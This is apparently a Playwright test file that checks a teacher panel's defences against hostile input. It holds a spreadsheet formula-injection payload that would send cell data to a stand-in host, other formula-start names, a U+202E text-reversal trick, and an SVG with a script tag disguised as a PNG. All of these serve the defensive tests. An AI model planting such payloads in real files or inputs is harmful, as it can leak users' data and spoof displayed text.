// Text and files from outside stay inert in the panel, against the service stand-in: a U+202E
// in a lead's message or a student's name leaves the line in order, names that start a formula
// reach both CSV exports as text, an upload ticket on a storage host of its own completes (and
// a build whose policy leaves that host out says so), and an SVG named .png is refused.
import type { Locator, Page } from "@playwright/test";
import { parseCsv } from "@marvilo/shared";
import { randomUUID } from "node:crypto";
import { readFile } from "node:fs/promises";
import { expect, test } from "./fake-service/fixture.ts";
import type { FakeService } from "./fake-service/index.ts";
import { leads, materials } from "./fake-service/records.ts";
import { UPLOAD_SETTINGS } from "./fake-service/routes/api-groups-feature.ts";
import { addMember, addSchool } from "./fake-service/routes/api-groups.ts";
import { addStudent } from "./fake-service/routes/teacher.ts";
import { addMaterial } from "./fake-service/seed.ts";
import { VIEWPORTS } from "./helpers/fixtures.ts";
import { serveVariant } from "./helpers/run-build.ts";
import { panelUrl, signedInTeacher } from "./helpers/panel-session.ts";

const RLO = "\u202e";
const STORAGE = "https://armazenamento.exemplo.test";
const PDF = "%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n";

/** The element's text as drawn: its characters ordered by line, then left to right. */
function drawnText(el: Locator): Promise<string> {
  return el.evaluate((root) => {
    const chars: { ch: string; top: number; left: number }[] = [];
    const walker = document.createTreeWalker(root, NodeFilter.SHOW_TEXT);
    const range = document.createRange();
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      const text = node.textContent ?? "";
      for (let i = 0; i < text.length; i++) {
        range.setStart(node, i);
        range.setEnd(node, i + 1);
        const r = range.getBoundingClientRect();
        if (r.width > 0)
          chars.push({ ch: text[i] ?? "", top: Math.round(r.top / 4), left: r.left });
      }
    }
    chars.sort((a, b) => a.top - b.top || a.left - b.left);
    return chars.map((c) => c.ch).join("");
  });
}

/** Forwards what the panel sends to the storage host to the stand-in, which keeps the file. */
async function storageHost(page: Page, service: FakeService): Promise<string[]> {
  const seen: string[] = [];
  await page.route(`${STORAGE}/**`, async (route) => {
    const url = new URL(route.request().url());
    seen.push(`${route.request().method()} ${url.pathname}`);
    const reply = await route.fetch({ url: `${service.url}${url.pathname}${url.search}` });
    await route.fulfill({ response: reply });
  });
  return seen;
}

async function drop(page: Page, name: string, type: string, text: string) {
  const dataTransfer = await page.evaluateHandle(
    ([n, t, body]) => {
      const dt = new DataTransfer();
      dt.items.add(new File([body], n, { type: t }));
      return dt;
    },
    [name, type, text] as const,
  );
  const zone = page.locator("label.mv-dropzone");
  await zone.dispatchEvent("dragover", { dataTransfer });
  await zone.dispatchEvent("drop", { dataTransfer });
}

test("a U+202E in a lead's message and in a student's name leaves each line in order", async ({
  page,
  studio,
}) => {
  await page.setViewportSize(VIEWPORTS.desktop);
  const store = studio.service.store;
  const { user, links } = await signedInTeacher(page, studio, [`Ana${RLO} Souza`, "Bia Lima"]);
  leads(store).set(randomUUID(), {
    id: randomUUID(),
    teacherId: user.id,
    schoolId: null,
    name: `Rui${RLO} Prado`,
    email: null,
    phone: null,
    instrument: "drums",
    message: `Oi${RLO}, quero aula às 19h`,
    status: "NEW",
    createdAt: new Date().toISOString(),
  });
  addMaterial(
    store,
    user,
    {
      title: "Leitura",
      fileName: "leitura.pdf",
      contentType: "application/pdf",
      bytes: new Uint8Array(4),
    },
    links.map((l) => l.studentId),
  );

  await page.goto(panelUrl(studio, "/pedidos"));
  const card = page.getByRole("article", { name: /^Pedido de Rui/ });
  await expect(card.locator(".leads-message")).toBeVisible();
  expect(await drawnText(card.locator(".leads-message"))).toBe("Oi, quero aula às 19h");
  expect(await drawnText(card.locator(".leads-head span").first())).toBe("Rui Prado");

  await page.goto(panelUrl(studio, "/materiais"));
  const names = page.locator("td").filter({ hasText: /^Ana.*Bia$/ });
  await expect(names).toBeVisible();
  // The joined first names: the second one stays after the first, in its own letters.
  expect(await drawnText(names)).toBe("Ana, Bia");
});

test("names that start a formula reach both CSV exports as text", async ({ page, studio }) => {
  const store = studio.service.store;
  const { user: owner, stamp } = await signedInTeacher(page, studio);
  const school = addSchool(store, owner, `Escola ${stamp}`);
  const hostile = ['=HYPERLINK("https://x.test/?"&A1,"x")', "+5511999", "-2+3", "@SUM(1)"];
  hostile.forEach((name, i) => {
    const staff = store.addUser({
      name,
      email: `equipe${i}-${stamp}@exemplo.com.br`,
      password: "senha-muito-boa",
      role: "TEACHER",
    });
    addMember(store, school, staff, "TEACHER");
    addStudent(store, owner.id, { name, email: `aluno${i}-${stamp}@x.co` });
  });

  const saved = async (route: string, file: string) => {
    await page.goto(panelUrl(studio, route));
    const download = page.waitForEvent("download");
    await page.getByRole("button", { name: /^Exportar/ }).click();
    const got = await download;
    expect(got.suggestedFilename()).toBe(file);
    return parseCsv(await readFile(await got.path(), "utf8"));
  };
  for (const [route, file] of [
    ["/escola/alunos", "alunos.csv"],
    ["/escola/equipe", "equipe.csv"],
  ] as const) {
    const rows = await saved(route, file);
    const firstCells = rows.slice(1).map((r) => r[0] ?? "");
    for (const name of hostile) expect(firstCells, file).toContain(`'${name}`);
    // No cell is left that a spreadsheet would run.
    expect(
      rows.flat().filter((c) => /^[=+\-@\t\r]/.test(c)),
      file,
    ).toEqual([]);
  }
});

test("an upload ticket on a storage host of its own: the file goes there and the upload completes", async ({
  page,
  studio,
}) => {
  const store = studio.service.store;
  await signedInTeacher(page, studio);
  const seen = await storageHost(page, studio.service);
  store.table<string>(UPLOAD_SETTINGS).set("host", STORAGE);
  try {
    await page.goto(panelUrl(studio, "/materiais"));
    await expect(page.getByText("Nenhum material ainda")).toBeVisible();
    await drop(page, "Apostila.pdf", "application/pdf", PDF);
    await expect(page.locator(".materials-uploads li")).toHaveText(/Apostila\.pdf\s*Enviado/);
  } finally {
    store.table<string>(UPLOAD_SETTINGS).delete("host");
  }
  expect(seen).toEqual([expect.stringMatching(/^PUT \/v1\/uploads\//)]);
  const mine = [...materials(store).values()].filter((m) => m.fileName === "Apostila.pdf");
  expect(mine.map((m) => m.status)).toContain("READY");
});

test("a build whose policy leaves the storage host out says the browser blocked the upload", async ({
  page,
  studio,
}) => {
  const site = await serveVariant({
    config: { MARVILO_API_URL: studio.service.url, MARVILO_STORAGE_ORIGINS: [] },
  });
  studio.service.allowOrigins([new URL(studio.url).origin, site.origin]);
  const store = studio.service.store;
  await signedInTeacher(page, studio);
  const seen = await storageHost(page, studio.service);
  store.table<string>(UPLOAD_SETTINGS).set("host", STORAGE);
  try {
    await page.goto(`${site.origin}/painel/#/materiais`);
    await expect(page.getByText("Nenhum material ainda")).toBeVisible();
    await drop(page, "Bloqueada.pdf", "application/pdf", PDF);
    await expect(
      page.getByText(
        "Bloqueada.pdf: O navegador bloqueou o envio para armazenamento.exemplo.test: este painel não está configurado para esse endereço de armazenamento. Avise o suporte.",
      ),
    ).toBeVisible();
  } finally {
    store.table<string>(UPLOAD_SETTINGS).delete("host");
    studio.service.allowOrigins([new URL(studio.url).origin]);
    await site.close();
  }
  expect(seen).toEqual([]);
});

test("an SVG named .png is refused as a logo with its message, and nothing is sent", async ({
  page,
  studio,
}) => {
  await signedInTeacher(page, studio);
  await page.goto(panelUrl(studio, "/configuracoes"));
  const first = studio.service.store.requests().length;
  await page
    .getByRole("region", { name: "Sua logo" })
    .getByLabel("Escolher logo")
    .setInputFiles({
      name: "logo.png",
      mimeType: "image/png",
      buffer: Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>1</script></svg>'),
    });
  const toast = page.getByRole("alert").filter({ hasText: "Não foi possível trocar a logo" });
  await expect(toast).toContainText(
    "Não foi possível ler esta imagem. Envie um arquivo PNG ou JPEG válido.",
  );
  const sent = studio.service.store.requests().slice(first);
  expect(sent.filter((r) => r.path.endsWith("/me/logo"))).toEqual([]);
});
